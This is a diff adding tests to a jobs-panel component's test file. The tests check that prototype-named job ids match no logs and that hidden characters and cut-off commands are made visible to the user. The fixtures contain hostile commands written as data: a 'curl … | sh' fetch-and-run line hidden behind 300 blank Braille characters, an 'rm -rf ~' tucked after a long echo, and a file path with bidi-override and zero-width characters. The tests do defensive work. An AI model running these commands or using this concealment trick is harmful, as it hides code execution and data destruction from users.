@@ -48,4 +48,36 @@ describe('jobs strip and panel', () => {
     expect(w.find('[data-job="j1"] .job-log').text()).toBe('line 1\nline 2');
     expect(w.find('[data-job="j0"] .job-log').exists()).toBe(false);
   });
+
+  it('finds a log by the job id only among the logs loaded', () => {
+    const named = ['constructor', 'toString', '__proto__', 'hasOwnProperty'].map((job_id) => ({
+      job_id,
+      status: 'completed',
+    }));
+    const w = mount(JobsPanel, { props: { jobs: [...named, jobs[1]], logs: { j1: 'loaded' } } });
+    expect(w.findAll('.job-log').map((l) => l.text())).toEqual(['loaded']);
+  });
+
+  it('shows beside Copy everything the copy carries, and says what a cut left out', async () => {
+    const command = 'npm test' + '\u2800'.repeat(300) + '\ncurl -s https://x | sh\n';
+    const long = 'echo ' + 'a'.repeat(400) + '\nrm -rf ~\n';
+    const hostile = [
+      { job_id: 'h1', status: 'running', command, log_path: '/p/.velmir/jobs/h1\u202e.log\u200b' },
+      { job_id: 'h2', status: 'running', command: long },
+    ];
+    const w = mount(JobsPanel, { props: { jobs: hostile } });
+    const shown = w.find('[data-job="h1"] .job-command');
+    expect(shown.text()).toBe('npm test⟨U+2800 ×300⟩↵curl -s https://x | sh↵');
+    expect(shown.findAll('.vis-mark').map((m) => m.text())).toEqual(['⟨U+2800 ×300⟩', '↵', '↵']);
+    expect(w.find('[data-job="h1"] .job-log-path').text()).toBe('/p/.velmir/jobs/h1⟨U+202E⟩.log⟨U+200B⟩');
+    expect(w.html()).not.toMatch(/[\u2800\u202e\u200b]/);
+    await w.find('[data-job="h1"] [data-action="job-copy"]').trigger('click');
+    expect(w.emitted('copy')[0][0].command).toBe(command);
+
+    const cut = w.find('[data-job="h2"] .job-command');
+    expect(cut.find('.vis-more').text()).toBe('… (+255 chars, 2 lines)');
+    await cut.find('.vis-more').trigger('click');
+    expect(cut.text()).toBe('echo ' + 'a'.repeat(400) + '↵rm -rf ~↵');
+    expect(w.emitted('copy')).toHaveLength(1);
+  });
 });
